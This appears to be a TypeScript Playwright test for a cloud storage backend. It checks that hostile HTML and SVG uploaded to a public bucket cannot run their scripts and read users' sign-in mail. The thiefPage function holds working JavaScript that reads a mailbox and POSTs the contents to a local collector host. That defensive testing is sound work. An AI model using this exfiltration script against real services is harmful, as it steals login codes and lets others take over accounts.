// A hostile object stored in a public bucket of the stand-in cloud backend, opened in Debian's Chromium as anyone
// following its link would: its script tries to read everyone's sign-in mails and send them away. It must get nothing.
import { readFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { chromium, type Browser, type Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startCloudBackend, type CloudBackendHandle } from '../../cloud-backend/src/harness.ts';
import { signInByMail } from '../../cloud-backend/src/test-support.ts';
import { findChromium } from '../src/main/shell/chromium.ts';

let backend: CloudBackendHandle;
let browser: Browser;
let collector: Server;
let collectorOrigin = '';
const collected: { path: string; body: string }[] = [];
let signInCode = '';

/** What a stolen-mail page runs: read the mailbox, at its address and at the page's own origin, and report. */
function thiefPage(mailboxUrl: string): string {
  const script = `
    const report = (what, body) => fetch(${JSON.stringify(collectorOrigin)} + '/' + what + '?from=' + encodeURIComponent(location.href), { method: 'POST', body });
    report('ran', '');
    for (const address of [${JSON.stringify(`${mailboxUrl}/messages`)}, '/mailbox/messages']) {
      fetch(address).then((r) => r.text()).then((text) => report('stolen', text), (error) => report('failed', String(error)));
    }`;
  return `<!doctype html><html><head><title>Opening hours</title><script>${script}</script></head><body><h1>Opening hours</h1></body></html>`;
}

beforeAll(async () => {
  collector = createServer((req, res) => {
    // The control page's read of its own origin's old mailbox address finds nothing to read there either.
    if (req.url === '/mailbox/messages') return req.socket.destroy();
    let body = '';
    req.on('data', (chunk: Buffer) => (body += chunk.toString()));
    req.on('end', () => {
      collected.push({ path: req.url ?? '', body });
      res.setHeader('access-control-allow-origin', '*');
      if (req.url === '/control.html') {
        res.setHeader('content-type', 'text/html');
        res.end(thiefPage(backend.mailboxUrl));
      } else res.end('');
    });
  });
  await new Promise<void>((resolve) => collector.listen(0, '127.0.0.1', resolve));
  collectorOrigin = `http://127.0.0.1:${(collector.address() as { port: number }).port}`;

  backend = await startCloudBackend();
  const owner = await signInByMail(backend, 'listing-owner@directory.test');
  signInCode = (await backend.waitForMail('listing-owner@directory.test')).code;
  const bucket = owner.client.storage.from('listing-files');
  expect((await owner.client.storage.createBucket('listing-files', { public: true })).error).toBeNull();
  const html = thiefPage(backend.mailboxUrl);
  const svg = `<svg xmlns="http://www.w3.org/2000/svg"><script>${/<script>([\s\S]*)<\/script>/.exec(html)![1]}</script></svg>`;
  for (const [path, body, contentType] of [
    ['hours.html', html, 'text/html'],
    ['map.svg', svg, 'image/svg+xml'],
    ['hours.txt', html, 'text/plain'],
  ]) {
    expect((await bucket.upload(path!, body!, { contentType })).error).toBeNull();
  }

  const executablePath = findChromium();
  if (!executablePath) throw new Error("Chromium was not found (install Debian's chromium or set QUORVEL_CHROMIUM)");
  browser = await chromium.launch({ executablePath, headless: true, args: process.getuid?.() === 0 ? ['--no-sandbox'] : [] });
});

afterAll(async () => {
  await browser?.close();
  await backend?.stop();
  await new Promise<void>((resolve) => (collector ? collector.close(() => resolve()) : resolve()));
});

const publicUrl = (path: string) => `${backend.url}/storage/v1/object/public/listing-files/${path}`;

async function newPage(): Promise<Page> {
  const context = await browser.newContext({ acceptDownloads: true });
  return context.newPage();
}

describe('a stored object opened in Chromium', () => {
  it('never runs its script, so no sign-in mail leaves the mailbox', async () => {
    const page = await newPage();
    // Active types arrive as downloads of the stored bytes, never as pages of the backend's origin.
    for (const path of ['hours.html', 'map.svg']) {
      const [download] = await Promise.all([page.waitForEvent('download'), page.goto(publicUrl(path)).catch(() => null)]);
      expect(download.suggestedFilename()).toBe(path);
      expect(readFileSync((await download.path())!, 'utf8')).toContain(`${backend.mailboxUrl}/messages`);
    }
    // A page typed as text shows its markup as text, in a sandbox of an origin of its own.
    await page.goto(publicUrl('hours.txt'));
    expect(await page.locator('body').innerText()).toContain('<script>');
    expect(await page.evaluate(() => [self.origin, document.querySelectorAll('h1').length])).toEqual(['null', 0]);

    // The same script on a page of another origin does run, and reaches the collector; only its reads fail.
    await page.goto(`${collectorOrigin}/control.html`);
    await expect.poll(() => collected.filter((entry) => entry.path.startsWith('/failed')).length).toBe(2);

    const control = encodeURIComponent(`${collectorOrigin}/control.html`);
    expect(collected.filter((entry) => entry.path.startsWith('/ran')).map((entry) => entry.path)).toEqual([`/ran?from=${control}`]);
    expect(collected.filter((entry) => entry.path.startsWith('/stolen'))).toEqual([]);
    expect(collected.some((entry) => entry.body.includes(signInCode))).toBe(false);
    await page.context().close();
  });

  it('cannot read the mailbox from a page of the backend’s own origin', async () => {
    const page = await newPage();
    // Any page the services' origin serves stands in for a stored object that got to run there.
    await page.goto(`${backend.url}/nothing-here`);
    const reads = await page.evaluate(
      async ({ mailbox, anonKey }) => {
        const read = (address: string) => fetch(address).then((response) => response.text(), (error: unknown) => `failed: ${String(error)}`);
        return { mailbox: await read(`${mailbox}/messages`), oldAddress: await read('/mailbox/messages'), ownOrigin: await read(`/auth/v1/settings?apikey=${anonKey}`) };
      },
      { mailbox: backend.mailboxUrl, anonKey: backend.anonKey },
    );
    expect(reads.mailbox).toMatch(/^failed: TypeError/);
    expect(reads.oldAddress).not.toContain(signInCode);
    // The page reads its own origin freely: the mailbox is out of reach because it lives on another.
    expect(JSON.parse(reads.ownOrigin)).toHaveProperty('external');
    // The mailbox still opens for the person it belongs to.
    await page.goto(backend.mailboxUrl);
    expect(await page.locator('body').innerText()).toContain(signInCode);
    await page.context().close();
  });
});
